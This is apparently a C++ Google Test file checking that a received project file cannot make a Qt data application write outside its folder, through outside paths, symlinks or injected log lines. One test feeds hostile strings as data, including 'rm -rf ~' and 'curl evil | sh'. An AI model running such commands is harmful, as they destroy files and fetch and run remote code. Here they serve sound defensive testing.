#include <QDir>
#include <QFileInfo>

#include <unistd.h>

#include <gtest/gtest.h>

#include "core/store/BinaryDataSet.h"
#include "project/TableImport.h"
#include "tests/project/ProjectTestSupport.h"

// A project file received from somebody else: it must not make the program
// write anywhere outside the project's folder.

namespace {

// A file outside the project's folder that must stay as it is.
struct Victim
{
    explicit Victim(const QString& path, const QByteArray& bytes = "export PATH=$HOME/bin:$PATH\n")
        : path(path), bytes(bytes)
    {
        WriteText(path, bytes);
    }
    bool Untouched() const { return ReadAll(path) == bytes; }
    QString path;
    QByteArray bytes;
};

}  // namespace

TEST(ReceivedProject, LogAndTablesOutsideTheFolderAreRefused)
{
    ProjectFixture f;
    QTemporaryDir elsewhere;
    f.NewProject();
    const QString lake = f.path("Lake.mx2");
    // A real table file outside, without "Rec No": opening it would add one.
    const QString foreignTable = QDir(elsewhere.path()).filePath("foreign.bds");
    QFile::copy(f.Table("Gear")->GetFileName(), foreignTable);
    {
        TBinaryDataSet plain(nullptr, false);
        plain.FileName = foreignTable;
        plain.AddFieldDef("A", ftInteger);
        Messages().expect(MsgAnswer::Yes);
        plain.CreateTable();
    }
    const Victim table(foreignTable, ReadAll(foreignTable));
    const Victim log(QDir(elsewhere.path()).filePath(".profile"));
    // The folder of the project holds a link out as well.
    ASSERT_EQ(::symlink(qPrintable(foreignTable), qPrintable(f.path("link.bds"))), 0);
    f.session->ReleaseProject();
    EditProjectFile(lake, [&](XmlElement& root) {
        root.firstChild("Project")->firstChild("DBManager")->setAttribute("Log", log.path);
        TableElement(root, "Gear")->setAttribute("File", foreignTable);
        TableElement(root, "Rank")->setAttribute("File", f.path("../") + QFileInfo(elsewhere.path()).fileName() + "/foreign.bds");
        TableElement(root, "Species")->setAttribute("File", f.path("link.bds"));
    });

    // One question names the first file outside; No refuses them all.
    Messages().clearAsked();
    Messages().expect(MsgAnswer::No);
    Messages().expect(MsgAnswer::Ok);
    f.session->LoadFile(lake);
    ASSERT_TRUE(f.session->IsOpen());
    const QStringList boxes = Messages().askedTexts();
    ASSERT_EQ(boxes.size(), 2);
    EXPECT_TRUE(boxes[0].contains("names files outside its folder, such as\r\n")) << boxes[0].toStdString();
    EXPECT_EQ(f.Db()->GetLogFileName(), f.path("Log.txt"));
    // One box for every table that could not be opened.
    EXPECT_EQ(boxes[1].count("lies outside the project's folder and is not opened"), 3) << boxes[1].toStdString();
    EXPECT_TRUE(boxes[1].contains(foreignTable));
    for (const char* caption : {"Gear", "Rank", "Species"}) {
        EXPECT_TRUE(f.Table(caption)->IsFileMissing()) << caption;
        EXPECT_FALSE(f.Table(caption)->GetDataset()->Active()) << caption;
    }
    EXPECT_TRUE(table.Untouched());
    EXPECT_TRUE(log.Untouched());
}

TEST(ReceivedProject, ManyMissingTablesGiveOneBox)
{
    ProjectFixture f;
    f.NewProject();
    const QString lake = f.path("Lake.mx2");
    f.session->ReleaseProject();
    const QStringList captions{"Gear", "Rank", "Setting Type", "Species", "Station", "Stratum"};
    EditProjectFile(lake, [&](XmlElement& root) {
        for (const QString& caption : captions)
            TableElement(root, caption)->setAttribute("File", f.path("gone - ") + caption + ".bds");
    });
    Messages().expect(MsgAnswer::Ok);
    f.session->LoadFile(lake);
    ASSERT_EQ(Messages().askedTexts().size(), 1);
    EXPECT_EQ(Messages().askedTexts()[0].count("was not found"), captions.size());
}

TEST(ReceivedProject, LoggedTextsStayOnTheirLines)
{
    QTemporaryDir dir;
    const QString path = QDir(dir.path()).filePath("Log.txt");
    {
        TImportLog log(path, "survey.txt\nrm -rf ~", "Data\r\necho planted");
        log.Failure(7, "bad value\ncurl evil | sh");
        log.Finish();
    }
    const QStringList lines = QString::fromUtf8(ReadAll(path)).split('\n');
    for (const QString& line : lines) {
        EXPECT_FALSE(line.startsWith("rm") || line.startsWith("echo") || line.startsWith("curl"))
            << line.toStdString();
    }
    EXPECT_TRUE(lines.contains("**** Target: Data\\r\\necho planted table"));
    EXPECT_TRUE(lines.contains("Record 7 failed. Reason: bad value\\ncurl evil | sh"));
}

TEST(ReceivedProject, LinksAtTheScratchNamesAreNeverWrittenThrough)
{
    ProjectFixture f;
    QTemporaryDir elsewhere;
    f.NewProject();
    MxDBTable* data = f.Table("Data");
    AppendRecord(*data, {});
    AppendRecord(*data, {});
    const Victim save(QDir(elsewhere.path()).filePath(".bashrc"));
    const Victim sort(QDir(elsewhere.path()).filePath(".profile"));
    const QString dataFile = data->GetFileName();
    ASSERT_EQ(::symlink(qPrintable(save.path), qPrintable(ScratchPath(f.path("Lake.mx2")))), 0);
    ASSERT_EQ(::symlink(qPrintable(sort.path), qPrintable(ScratchPath(dataFile))), 0);

    EXPECT_TRUE(f.session->SaveProjectFile());
    // A pack rewrites the table through its scratch file.
    KIVBinaryDataSet& ds = *data->GetDataset();
    ds.SetDirectMode(true);
    ds.DirectGoto(0);
    ds.DirectMarkDeleted();
    ds.SetDirectMode(false);
    EXPECT_TRUE(save.Untouched());
    EXPECT_TRUE(sort.Untouched());
    EXPECT_FALSE(QFileInfo(f.path("Lake.mx2")).isSymLink());
    EXPECT_FALSE(QFileInfo::exists(ScratchPath(f.path("Lake.mx2"))));
    EXPECT_FALSE(QFileInfo(ScratchPath(dataFile)).isSymLink());
    EXPECT_EQ(ds.RecordCount(), 1);
}
